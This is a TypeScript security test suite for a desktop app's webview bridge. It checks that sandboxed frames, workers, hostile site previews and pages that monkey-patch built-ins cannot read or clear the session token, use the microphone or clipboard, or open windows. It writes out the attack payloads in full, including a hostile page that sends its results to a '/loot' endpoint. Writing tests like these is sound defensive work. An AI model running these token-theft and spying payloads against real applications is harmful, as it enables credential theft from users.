import { readFileSync } from "node:fs";
import config from "#config/app.json" with { type: "json" };
import { expect, type Page, test } from "./harness/index.ts";

/**
 * Tries every way to a command, in the bridge's own format, and gives what each yielded. A message's reply would go to
 * the top frame, so it also tries `token_clear`, whose success shows in the token's file.
 */
const ATTACK = `(async () => {
  const routes = [
    () => __qorn.invoke("token_get", {}),
    () => parent.__qorn.invoke("token_get", {}),
    () => opener.__qorn.invoke("token_get", {}),
  ];
  for (const command of ["token_get", "token_clear"])
    for (const secret of ["", "undefined", "0".repeat(32)]) {
      const call = JSON.stringify([command, {}]);
      const send = (init) => fetch("app://localhost/bridge", init).then((response) => response.text());
      routes.push(
        () => webkit.messageHandlers.bridge.postMessage(secret + " 1 " + call),
        () => send({ method: "POST", headers: { "Qorn-Secret": secret, "Qorn-Call": call } }),
        () => send({ method: "POST", mode: "no-cors", body: call }),
        () => send({ method: "POST", mode: "no-cors", body: new Blob([call]) }),
      );
    }
  const yields = [];
  for (const route of routes) yields.push(await (async () => route())().catch(String));
  return yields.map(String);
})()`;
const ROUTE_COUNT = 27;

function attackFromFrame(page: Page, code = ATTACK): Promise<unknown[]> {
  return page.evaluate(
    (attack) =>
      new Promise<string[]>((resolve) => {
        const frame = document.createElement("iframe");
        frame.sandbox.add("allow-scripts");
        frame.srcdoc = `<script>${attack}.then((yields) => parent.postMessage(yields, "*"))</script>`;
        addEventListener("message", ({ data }) => resolve(data));
        document.body.append(frame);
      }),
    code,
  );
}

function attackFromWorker(page: Page): Promise<string[]> {
  return page.evaluate(
    (attack) =>
      new Promise<string[]>((resolve) => {
        const code = new Blob([`${attack}.then((yields) => postMessage(yields))`], {
          type: "text/javascript",
        });
        const worker = new Worker(URL.createObjectURL(code));
        worker.onmessage = ({ data }) => resolve(data);
      }),
    ATTACK,
  );
}

test("a sandboxed frame, a worker and a site preview cannot get the token", async ({ app, page, standin }) => {
  app.foreseeWarnings(
    /CONSOLE \w+ ERROR (Fetch API cannot load app:\/\/localhost\/bridge|Origin null is not allowed)/,
    /^\[bridge\] refused a call in main that is not its page's own$/,
  );
  const { token } = standin.user;
  standin.script("GET /hostile", {
    reply: {
      headers: { "content-type": "text/html" },
      text: `<script>${ATTACK}.then((yields) => fetch("/loot", {
        method: "POST", headers: { "content-type": "application/json" }, body: JSON.stringify(yields) }))</script>`,
    },
  });
  await page.invoke("open_site_preview", {
    id: "hostile",
    title: "Сайт",
    url: `https://${config.service.domain}:${standin.environment.QORN_STANDIN_PORT}/hostile`,
  });

  const fromSite = (await standin.waitFor("POST /loot")).json;
  const fromFrame = await attackFromFrame(page);
  const fromWorker = await attackFromWorker(page);

  for (const yields of [fromSite, fromFrame, fromWorker]) {
    expect(yields).toHaveLength(ROUTE_COUNT);
    expect(String(yields)).not.toContain(token);
  }
  // The attempts did arrive, and the page itself is still served.
  expect(fromWorker).toContain("call not allowed");
  expect(await page.invoke("token_get")).toBe(token);
  expect(readFileSync(app.dataPath("session"), "utf8")).toBe(token);
  expect(app.log).not.toContain(token);
});

test("a sandboxed frame gets no microphone, no clipboard and no window", async ({ app, page, desktop }) => {
  app.foreseeWarnings(/^about:srcdoc:[\d:]+ CONSOLE \w+ ERROR /);
  await desktop.clipboard.write("пароль");
  const grabs = `Promise.all([
    () => navigator.mediaDevices.getUserMedia({ audio: true }),
    () => navigator.clipboard.readText(),
    () => document.execCommand("paste"),
    () => open("https://example.test/popup"),
    () => (top.location = "https://example.test/top"),
  ].map((grab) => (async () => grab())().then(Boolean, () => false)))`;

  expect(await attackFromFrame(page, grabs)).toEqual([false, false, false, false, false]);
  await page.invoke("plugin:opener|open_url", { url: "tel:1" });
  await expect.poll(() => desktop.opened()).toEqual(["tel:1"]);
});

test("a page that replaces the built-ins does not see the secret", async ({ page }) => {
  const spy = `return (async () => {
    const seen = Object.values(__qorn).map(String);
    const stringify = JSON.stringify;
    const watch = (owner, name) => {
      const original = owner[name];
      owner[name] = function (...args) {
        seen.push(stringify(args));
        return original.apply(this, args);
      };
    };
    watch(window, "fetch");
    watch(JSON, "stringify");
    watch(Object.getPrototypeOf(webkit.messageHandlers.bridge), "postMessage");
    for (const key of ["credentials", Symbol.iterator])
      Object.defineProperty(Object.prototype, key, { configurable: true, get() { seen.push(stringify(this)); } });
    await __qorn.invoke("plugin:app|version", {});
    await __qorn.invokeWithBytes("plugin:app|version", {});
    for (const key of ["credentials", Symbol.iterator]) delete Object.prototype[key];
    return seen.join();
  })()`;
  const seen = await page.evaluate((code) => new Function(code)(), spy);
  expect(seen).toContain("plugin:app|version");
  expect(seen).not.toMatch(/[\da-f]{32}/);
});
